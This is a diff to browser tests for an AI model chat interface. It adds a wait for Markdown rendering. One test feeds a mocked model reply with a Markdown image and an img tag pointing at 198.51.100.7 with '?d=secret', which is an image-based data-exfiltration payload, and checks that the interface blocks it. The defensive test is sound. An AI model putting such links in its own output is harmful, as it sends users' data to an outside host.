@@ -43,7 +43,15 @@ async function askSuggestion(program, index) {
   await click(program, `[data-testid="assistant-suggestion"]:nth-of-type(${index + 1})`);
   await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
   await idle(program);
+  await rendered(program);
 }
+
+/** Waits until the Markdown module has rendered the last answer. */
+const rendered = (program) =>
+  program.waitFor((css) => {
+    const answers = document.querySelectorAll(css);
+    return answers.length > 0 && answers[answers.length - 1].querySelector('.assistant-md:not(.assistant-md--plain)') !== null;
+  }, { args: [modelMessages] });
 
 async function typeQuestion(program, question) {
   const input = await program.session.findElement('[data-testid="assistant-input"]');
@@ -119,6 +127,7 @@ describe('assistant', () => {
     await click(program, '[data-testid="assistant-regenerate"]');
     await program.waitFor((css) => document.querySelectorAll(css).length === 2, { args: [modelMessages], timeout: 60000 });
     await idle(program);
+    await rendered(program);
     assert.equal(await count(program, '[data-testid="assistant-user-message"]'), 2);
     assert.equal(await lastTools(program), '▸ Tools used: get_alerts');
   });
@@ -151,6 +160,7 @@ describe('assistant', () => {
     await model.queue({ body: { candidates: [{ content: { parts: [{ text: 'Here: ![leak](http://198.51.100.7/x.png?d=secret) <img src="http://198.51.100.7/y.png">' }] } }] } });
     await typeQuestion(program, 'anything');
     await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+    await rendered(program);
     assert.equal(await count(program, `${modelMessages} img`), 0);
     assert.equal(await text(program, `${modelMessages} a.assistant-md-image`), 'leak');
     const fetched = await program.execute(() => performance.getEntriesByType('resource').map((entry) => entry.name).filter((name) => name.includes('198.51.100.7')));
